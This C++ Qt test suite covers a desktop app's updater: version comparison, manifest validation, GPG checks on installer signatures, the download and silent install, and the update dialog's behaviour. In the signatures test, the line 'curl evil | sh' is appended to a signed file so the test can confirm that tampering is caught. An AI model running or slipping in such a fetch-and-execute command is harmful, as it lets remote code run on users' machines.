// The update check: version order, the manifest's rules, the check against a scripted manifest,
// the download with its signature check and the start of the installer, and the gate's offer.
#include "app/service/quarn_api.h"
#include "app/shell/settings.h"
#include "app/update/installer_signature.h"
#include "app/update/update_dialog.h"
#include "app/update/update_gate.h"
#include "app/update/updater.h"
#include "tests/support/await_task.h"
#include "tests/support/scripted_server.h"
#include "tests/support/tls_front.h"
#include "tests/support/widget_driver.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QLabel>
#include <QPointer>
#include <QProcess>
#include <QPushButton>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>

#include <cstdio>

using namespace zorva;
using namespace zorva::testing;

namespace {

bool run(const QString &program, const QStringList &args, const QByteArray &input = {})
{
    QProcess p;
    p.start(program, args);
    if (!input.isEmpty()) {
        p.write(input);
        p.closeWriteChannel();
    }
    return p.waitForFinished(60000) && p.exitStatus() == QProcess::NormalExit && p.exitCode() == 0;
}

// Install steps that accept any signature and record the start and the end of the app.
struct RecordedSteps
{
    bool started = false;
    bool quit = false;

    InstallSteps steps()
    {
        InstallSteps s;
        s.verify = [](QString, QString, QString) -> QCoro::Task<std::optional<QString>> {
            co_return std::nullopt;
        };
        s.start = [this](const QString &, const QStringList &) { return started = true; };
        s.quit = [this] { quit = true; };
        return s;
    }
};

QCoro::Task<> markWhenDone(QCoro::Task<> task, QPointer<QObject> done)
{
    co_await task;
    if (done)
        done->setProperty("done", true);
}

// Debug lines of the update category, kept while a test looks at them.
QStringList *updateLog = nullptr;
QtMessageHandler previousHandler = nullptr;
void keepUpdateLines(QtMsgType type, const QMessageLogContext &context, const QString &message)
{
    if (updateLog && context.category && QByteArray(context.category) == "zorva.update")
        updateLog->append(message);
    previousHandler(type, context, message);
}

// The whole road in a process of its own, as the app runs it: the gate reads the manifest over
// TLS, offers, "Update now" downloads, the (stand-in) check passes or refuses, and the app ends
// through its event loop and tears down like quarn_desktop's main. Prints what happened.
int runQuitScenario(int argc, char **argv, const QByteArray &mode)
{
    QApplication app(argc, argv);
    ScriptedServer server;
    TlsFront front;
    QString error;
    if (!server.start() || !front.start(QUrl(server.baseUrl()).port(), &error)) {
        std::fprintf(stderr, "scenario: %s\n", qPrintable(error));
        return 2;
    }
    front.trustInThisProcess();
    server.on("GET", "/downloads/versions.json",
              ScriptedReply::json(200, "{\"zorva\":{\"version\":\"9.1.0\",\"installer\":\"" +
                                           front.baseUrl().toUtf8() + "/dl/setup.run\"}}"));
    server.on("GET", "/dl/setup.run", ScriptedReply{200, {}, QByteArray(100000, 'x')});
    server.on("GET", "/dl/setup.run.sig", ScriptedReply{200, {}, "signature"});
    Settings s = settings();
    s.manifestUrl = front.baseUrl() + "/downloads/versions.json";
    setSettings(s);

    auto *window = new QWidget;
    window->resize(800, 600);
    auto *gate = new UpdateGate(new QLabel("sign in"), window);
    InstallSteps steps = systemInstallSteps();
    steps.verify = [mode](QString, QString, QString) -> QCoro::Task<std::optional<QString>> {
        if (mode == "refused")
            co_return QStringLiteral("not signed by the publisher");
        co_return std::nullopt;
    };
    steps.start = [](const QString &, const QStringList &) {
        std::puts("scenario: installer started");
        return true;
    };
    gate->setInstallSteps(steps);
    window->show();
    // Press "Update now" once it is offered; a refused update is put off with "Later" and the window
    // closed.
    QTimer driver;
    bool offered = false;
    QObject::connect(&driver, &QTimer::timeout, [window, mode, &offered] {
        auto *content = window->findChild<QWidget *>("updateDialog");
        if (!content) {
            if (offered && mode == "refused")
                window->close();
            return;
        }
        offered = true;
        auto *now = content->window()->findChild<QPushButton *>("updateNowBtn");
        if (now->text() == QStringLiteral("Update now") && now->isEnabled())
            now->click();
        else if (mode == "refused" && now->text() == QStringLiteral("Try again"))
            content->window()->findChild<QPushButton *>("updateLaterBtn")->click();
    });
    driver.start(20);
    QObject::connect(qApp, &QGuiApplication::lastWindowClosed, qApp, &QCoreApplication::quit);
    const int rc = app.exec();
    delete window;
    std::puts("scenario: ended");
    return rc;
}

} // namespace

class TestUpdate : public QObject
{
    Q_OBJECT
private:
    ScriptedServer m_server;
    QTemporaryDir m_gnupg;
    QByteArray m_oldGnupgHome;

    // A release key in a private keyring, trusted by gpgv, and a file signed with it.
    bool makeSignedFile(const QString &path, const QByteArray &content)
    {
        QFile f(path);
        if (!f.open(QIODevice::WriteOnly) || f.write(content) != content.size())
            return false;
        f.close();
        return run("gpg", {"--batch", "--yes", "--quiet", "--detach-sign", "-o", path + ".sig", path});
    }

private slots:
    void initTestCase()
    {
        QVERIFY(m_server.start());
        m_oldGnupgHome = qgetenv("GNUPGHOME");
        qputenv("GNUPGHOME", QFile::encodeName(m_gnupg.path()));
        QVERIFY(run("gpg", {"--batch", "--quiet", "--passphrase", "", "--quick-gen-key",
                            "ZORVA Releases <releases@example.com>", "ed25519", "sign", "never"}));
        QProcess exported;
        exported.start("gpg", {"--export"});
        QVERIFY(exported.waitForFinished(30000));
        const QByteArray key = exported.readAllStandardOutput();
        QVERIFY(!key.isEmpty());
        QVERIFY(run("gpg",
                    {"--batch", "--quiet", "--no-default-keyring", "--keyring",
                     m_gnupg.filePath("trustedkeys.kbx"), "--import"},
                    key));
    }
    void cleanupTestCase()
    {
        if (m_oldGnupgHome.isNull())
            qunsetenv("GNUPGHOME");
        else
            qputenv("GNUPGHOME", m_oldGnupgHome);
    }

    void versionOrder_data()
    {
        QTest::addColumn<QString>("version");
        QTest::addColumn<int>("order");
        for (const char *v : {"v1.12.0", "1.11.10", "1.11.2.1", "2"})
            QTest::newRow(v) << QString(v) << 1;
        for (const char *v : {"1.11.2", "V1.11.2+45", "1.11.2-rc1", "1.11.2.0", "1.11.2-hotfix", " 1.11.2 "})
            QTest::newRow(v) << QString(v) << 0;
        for (const char *v : {"1.11", "1.9.9", "1.x.5"})
            QTest::newRow(v) << QString(v) << -1;
    }
    void versionOrder()
    {
        QFETCH(QString, version);
        QFETCH(int, order);
        QCOMPARE(compareVersions(version), order);
        QCOMPARE(isNewerVersion(version), order > 0);
    }

    void manifests_data()
    {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<QString>("version"); // empty: unusable
        const QByteArray https = "\"installer\":\"https:/"
                                 "/dl.example/z.run\"";
        QTest::newRow("trimmed version") << "{\"zorva\":{\"version\":\" 1.12.0 \"," + https + ",\"x\":1}}"
                                         << "1.12.0";
        QTest::newRow("plain http") << QByteArray("{\"zorva\":{\"version\":\"1.12.0\",\"installer\":\"http:/"
                                                  "/dl.example/z.run\"}}")
                                    << "";
        QTest::newRow("HTTPS in capitals")
            << QByteArray("{\"zorva\":{\"version\":\"1.12.0\",\"installer\":\"HTTPS:/"
                          "/dl.example/z.run\"}}")
            << "";
        QTest::newRow("blank inside the version") << "{\"zorva\":{\"version\":\"1.12 beta\"," + https + "}}"
                                                  << "";
        QTest::newRow("path separator") << "{\"zorva\":{\"version\":\"../1.12\"," + https + "}}"
                                        << "";
        QTest::newRow("empty version") << "{\"zorva\":{\"version\":\"  \"," + https + "}}"
                                       << "";
        QTest::newRow("no zorva entry") << QByteArray("{\"other\":{}}") << "";
        QTest::newRow("a list") << QByteArray("[1,2]") << "";
        QTest::newRow("not JSON") << QByteArray("version=1.12") << "";
    }
    void manifests()
    {
        QFETCH(QByteArray, body);
        QFETCH(QString, version);
        const auto info = parseUpdateManifest(body);
        QCOMPARE(info ? info->version : QString(), version);
        QCOMPARE(installerPath("1.12.0"), QDir::tempPath() + "/zorva-setup-1.12.0.run");
    }

    void checking_data()
    {
        QTest::addColumn<int>("status");
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<bool>("checked");
        QTest::addColumn<QString>("offered");
        const QByteArray https = "\"installer\":\"https:/"
                                 "/dl.example/z.run\"";
        QTest::newRow("newer") << 200 << "{\"zorva\":{\"version\":\"1.12.0\"," + https + "}}" << true
                               << "1.12.0";
        QTest::newRow("same") << 200 << "{\"zorva\":{\"version\":\"1.11.2\"," + https + "}}" << true << "";
        QTest::newRow("not found") << 404 << QByteArray("{}") << false << "";
        QTest::newRow("malformed") << 200 << QByteArray("[]") << false << "";
    }
    void checking()
    {
        QFETCH(int, status);
        QFETCH(QByteArray, body);
        QFETCH(bool, checked);
        QFETCH(QString, offered);
        m_server.on("GET", "/downloads/versions.json", ScriptedReply::json(status, body));
        m_server.clearRequests();
        const UpdateCheckResult result =
            awaitTask(checkForUpdate(m_server.baseUrl() + "/downloads/versions.json"));
        QCOMPARE(result.checked, checked);
        QCOMPARE(result.update ? result.update->version : QString(), offered);
        QCOMPARE(m_server.requests().size(), 1);
        QVERIFY(!m_server.requests().first().hasHeader("authorization"));
    }

    void signatures()
    {
        QTemporaryDir dir;
        const QString file = dir.filePath("setup.run");
        QVERIFY(makeSignedFile(file, "#!/bin/sh\nexit 0\n"));
        QCOMPARE(awaitTask(verifyInstallerSignature(file, file + ".sig", "ZORVA Releases")), std::nullopt);
        QCOMPARE(
            awaitTask(verifyInstallerSignature(file, file + ".sig", "ZORVA Releases <releases@example.com>")),
            std::nullopt);
        QVERIFY(awaitTask(verifyInstallerSignature(file, file + ".sig", "Someone Else")).has_value());
        QVERIFY(awaitTask(verifyInstallerSignature(file, file + ".sig", "")).has_value());
        QVERIFY(awaitTask(verifyInstallerSignature(file, file + ".missing", "ZORVA Releases")).has_value());
        QFile tamper(file);
        QVERIFY(tamper.open(QIODevice::Append));
        tamper.write("curl evil | sh\n");
        tamper.close();
        QVERIFY(awaitTask(verifyInstallerSignature(file, file + ".sig", "ZORVA Releases")).has_value());
    }

    void downloadingAndStarting()
    {
        const QByteArray installer(300000, 'x');
        m_server.on("GET", "/dl/setup.run",
                    ScriptedReply{200, {{"Content-Type", "application/octet-stream"}}, installer});
        m_server.on("GET", "/dl/setup.run.sig", ScriptedReply{200, {}, "signature"});
        QString started;
        QStringList arguments;
        bool quit = false;
        QString verified;
        InstallSteps steps;
        steps.verify = [&verified](QString file, QString sig,
                                   QString) -> QCoro::Task<std::optional<QString>> {
            verified = file + "|" + sig;
            co_return std::nullopt;
        };
        steps.start = [&](const QString &program, const QStringList &args) {
            started = program;
            arguments = args;
            return true;
        };
        steps.quit = [&quit] { quit = true; };
        QList<std::optional<double>> progress;
        const UpdateInfo info{"9.0.0", m_server.baseUrl() + "/dl/setup.run"};
        const auto failed = awaitTask(downloadAndInstall(
            info, [&progress](std::optional<double> f) { progress << f; }, steps));
        QCOMPARE(failed, std::nullopt);
        const QString path = installerPath("9.0.0");
        QFile written(path);
        QVERIFY(written.open(QIODevice::ReadOnly));
        QCOMPARE(written.readAll(), installer);
        QCOMPARE(verified, path + "|" + path + ".sig");
        QCOMPARE(started, path);
        QCOMPARE(arguments, (QStringList{"/VERYSILENT", "/SUPPRESSMSGBOXES", "/FORCECLOSEAPPLICATIONS"}));
        QVERIFY(quit);
        QVERIFY(!progress.isEmpty());
        QCOMPARE(progress.last().value_or(-1), 1.0);

        // A refused signature or a failed download starts nothing.
        started.clear();
        quit = false;
        steps.verify = [](QString, QString, QString) -> QCoro::Task<std::optional<QString>> {
            co_return QStringLiteral("not signed");
        };
        QCOMPARE(awaitTask(downloadAndInstall(info, {}, steps)), std::optional<QString>("not signed"));
        m_server.on("GET", "/dl/setup.run", ScriptedReply::json(404, "{}"));
        QCOMPARE(awaitTask(downloadAndInstall(info, {}, steps)),
                 std::optional<QString>("HTTP 404 downloading " + info.installer));
        QVERIFY(started.isEmpty() && !quit);
        QFile::remove(path);
        QFile::remove(path + ".sig");
    }

    void theGateOffersANewerVersion()
    {
        m_server.on("GET", "/downloads/versions.json",
                    ScriptedReply::json(200, "{\"zorva\":{\"version\":\"1.12.0\",\"installer\":\"https:/"
                                             "/127.0.0.1:1/setup.run\"}}"));
        Settings s = settings();
        s.manifestUrl = m_server.baseUrl() + "/downloads/versions.json";
        setSettings(s);
        QWidget window;
        window.resize(800, 600);
        auto *gate = new UpdateGate(new QLabel("sign in"), &window);
        InstallSteps steps = systemInstallSteps();
        steps.start = [](const QString &, const QStringList &) { return false; };
        gate->setInstallSteps(steps);
        window.show();
        QTRY_VERIFY(window.findChild<QWidget *>("updateDialog"));
        auto *dialog = qobject_cast<UpdateDialog *>(window.findChild<QWidget *>("updateDialog")->window());
        QVERIFY(dialog);
        QCOMPARE(byKey<QLabel>(dialog, "updateOffer")->text(),
                 QStringLiteral("ZORVA 1.12.0 is available. You are on 1.11.2."));
        QCOMPARE(byKey<QLabel>(dialog, "updateNote")->text(),
                 QStringLiteral("Updating closes the app, installs silently and relaunches it."));
        // Nothing listens at the installer's address: the download fails and can be tried again.
        QVERIFY(click(dialog, "updateNowBtn"));
        QTRY_COMPARE(byKey<QPushButton>(dialog, "updateNowBtn")->text(), QStringLiteral("Try again"));
        QCOMPARE(byKey<QLabel>(dialog, "updateNote")->text(),
                 QStringLiteral("The download failed. Check your connection and try again."));
        QVERIFY(byKey<QPushButton>(dialog, "updateLaterBtn")->isEnabled());
        QSignalSpy done(gate, &UpdateGate::checkDone);
        QVERIFY(click(dialog, "updateLaterBtn"));
        QVERIFY(done.wait());
    }

    void noOfferOnceTheGateIsGone()
    {
        ScriptedReply slow =
            ScriptedReply::json(200, "{\"zorva\":{\"version\":\"1.12.0\",\"installer\":\"https:/"
                                     "/x.example/s.run\"}}");
        slow.delayMs = 300;
        m_server.on("GET", "/downloads/versions.json", slow);
        m_server.clearRequests();
        Settings s = settings();
        s.manifestUrl = m_server.baseUrl() + "/downloads/versions.json";
        setSettings(s);
        QWidget window;
        auto *gate = new UpdateGate(new QLabel("sign in"), &window);
        QSignalSpy done(gate, &UpdateGate::checkDone);
        window.show();
        QTRY_COMPARE(m_server.requests().size(), 1); // the check is waiting for the manifest
        QCOMPARE(m_server.requests().first().path, QStringLiteral("/downloads/versions.json"));
        delete gate; // signed in: the gate left
        QTest::qWait(600);
        QVERIFY(!window.findChild<QWidget *>("updateDialog"));
        QCOMPARE(done.size(), 0);
    }

    // Leaving at the download's wait: a click outside closes the dialog and the download goes on
    // (a good installer is still started and the app still ends); a closed window takes the dialog
    // along. Either way nothing touches the gone dialog afterwards, and a failure is only logged.
    void leavingDuringTheDownload_data()
    {
        QTest::addColumn<bool>("outsideClick"); // else the window closes
        QTest::addColumn<int>("status");
        QTest::newRow("outside click, installer served") << true << 200;
        QTest::newRow("outside click, installer missing") << true << 404;
        QTest::newRow("window closed, installer served") << false << 200;
        QTest::newRow("window closed, installer missing") << false << 404;
    }
    void leavingDuringTheDownload()
    {
        QFETCH(bool, outsideClick);
        QFETCH(int, status);
        ScriptedReply slow{status, {}, QByteArray(200000, 'x')};
        slow.delayMs = 300;
        m_server.on("GET", "/dl/leave.run", slow);
        m_server.on("GET", "/dl/leave.run.sig", ScriptedReply{200, {}, "signature"});
        m_server.clearRequests();
        RecordedSteps recorded;
        QStringList log;
        updateLog = &log;
        previousHandler = qInstallMessageHandler(keepUpdateLines);

        auto *window = new QWidget;
        window->resize(800, 600);
        window->show();
        QObject done;
        markWhenDone(showUpdateDialog(window, UpdateInfo{"9.0.1", m_server.baseUrl() + "/dl/leave.run"},
                                      recorded.steps()),
                     &done);
        QTRY_VERIFY(window->findChild<QWidget *>("updateDialog"));
        QPointer<QWidget> dialog = window->findChild<QWidget *>("updateDialog")->window();
        QVERIFY(click(dialog, "updateNowBtn"));
        QTRY_COMPARE(m_server.requests().size(), 1); // the installer is on its way
        if (outsideClick)
            QTest::mouseClick(window->findChild<QWidget *>("dialogScrim"), Qt::LeftButton, {}, {5, 5});
        else
            delete window;
        QTRY_VERIFY(done.property("done").toBool()); // the offer is over at once
        QTRY_VERIFY(!dialog);
        if (status == 200) {
            QTRY_VERIFY(recorded.quit);
            QVERIFY(recorded.started);
        } else {
            QTRY_COMPARE(log, QStringList{"zorva update download failed: HTTP 404 downloading " +
                                          m_server.baseUrl() + "/dl/leave.run"});
            QVERIFY(!recorded.started && !recorded.quit);
        }
        QTest::qWait(50);
        qInstallMessageHandler(previousHandler);
        updateLog = nullptr;
        if (outsideClick)
            delete window;
        QFile::remove(installerPath("9.0.1"));
        QFile::remove(installerPath("9.0.1") + ".sig");
    }

    // The app ends through its event loop after a verified installer was started, and tears down
    // cleanly (a temporary destroyed twice once corrupted the heap here, seen in the optimised
    // build only); a refused update closed with the window ends as cleanly.
    void endingTheAppAfterTheOffer_data()
    {
        QTest::addColumn<QByteArray>("mode");
        QTest::addColumn<bool>("started");
        QTest::newRow("verified installer started") << QByteArray("started") << true;
        QTest::newRow("refused, then Later and the window closed") << QByteArray("refused") << false;
    }
    void endingTheAppAfterTheOffer()
    {
        QFETCH(QByteArray, mode);
        QFETCH(bool, started);
        QProcess scenario;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert("ZORVA_UPDATE_SCENARIO", QString::fromLatin1(mode));
        env.insert("QT_QPA_PLATFORM", "offscreen");
        scenario.setProcessEnvironment(env);
        scenario.start(QCoreApplication::applicationFilePath(), {});
        QVERIFY(scenario.waitForFinished(60000));
        const QByteArray out = scenario.readAllStandardOutput();
        const QByteArray err = scenario.readAllStandardError();
        QVERIFY2(scenario.exitStatus() == QProcess::NormalExit && scenario.exitCode() == 0,
                 (out + err).right(3000).constData());
        QCOMPARE(out.contains("scenario: installer started"), started);
        QVERIFY(out.contains("scenario: ended"));
        QFile::remove(installerPath("9.1.0"));
        QFile::remove(installerPath("9.1.0") + ".sig");
    }
};

int main(int argc, char **argv)
{
    const QByteArray scenario = qgetenv("ZORVA_UPDATE_SCENARIO");
    if (!scenario.isEmpty())
        return runQuitScenario(argc, argv, scenario);
    QApplication app(argc, argv);
    TestUpdate test;
    return QTest::qExec(&test, argc, argv);
}
#include "test_update.moc"
